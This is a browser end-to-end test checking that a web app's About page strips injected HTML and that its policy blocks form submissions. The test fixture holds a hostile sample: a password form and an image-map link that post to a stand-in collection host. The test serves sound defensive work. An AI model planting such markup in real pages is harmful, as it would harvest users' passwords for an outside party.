import { expect, it } from "vitest";
import { freshPage, useJourney } from "./journey";
import { current, openAppRoute, skipSlides } from "./steps";

const journey = useJourney();

const ELSEWHERE = "https://elsewhere.example/collect";
const HOSTILE =
  `<p>We fix things.</p><form action="${ELSEWHERE}" method="post"><input name="password">` +
  "<button>Continue</button></form><form><input name=q></form>" +
  '<img src="https://pictures.example/map.png" usemap="#m" alt="map"><map name="m">' +
  `<area href="${ELSEWHERE}" shape="rect" coords="0,0,500,500"></map>` +
  `<input type="image" src="https://pictures.example/go.png">`;

it("About with a hostile form neither navigates nor sends, even a form put in by hand", async () => {
  const page = await freshPage(journey);
  const sentElsewhere: string[] = [];
  await page.route("https://elsewhere.example/**", (route) => {
    sentElsewhere.push(route.request().url());
    return route.abort();
  });
  await page.route("https://pictures.example/**", (route) => route.abort());
  await page.route("**/api/get_all_content.php", async (route) => {
    if (!route.request().postData()?.includes("content=content_arr")) return route.continue();
    const content_arr = [{ content_type: "about_us", content: HOSTILE }];
    return route.fulfill({ json: { success: "true", msg: ["", ""], content_arr } });
  });
  const navigations: string[] = [];
  page.on("framenavigated", (frame) => {
    if (frame === page.mainFrame()) navigations.push(frame.url());
  });
  await page.goto(journey.url);
  await skipSlides(page);
  await openAppRoute(page, "/about_us/");
  const area = current(page, ".info-content");
  await area.getByText("We fix things.").waitFor();
  expect(await area.locator("form, input, button, map, area").count()).toBe(0);
  await area.getByText("Continue").click();
  await area.locator("img").click();
  await page.keyboard.press("Enter");

  // The page's own policy refuses any form submission, whatever put the form there.
  await page.evaluate((action) => {
    const form = document.createElement("form");
    form.action = action;
    form.method = "post";
    document.body.append(form);
    form.submit();
    const local = document.createElement("form");
    document.body.append(local);
    local.requestSubmit();
  }, ELSEWHERE);
  await page.waitForTimeout(500);
  expect(sentElsewhere).toEqual([]);
  expect(navigations).toEqual([journey.url]);
  expect(new URL(page.url()).pathname).toBe(new URL(journey.url).pathname);
  await page.context().close();
});
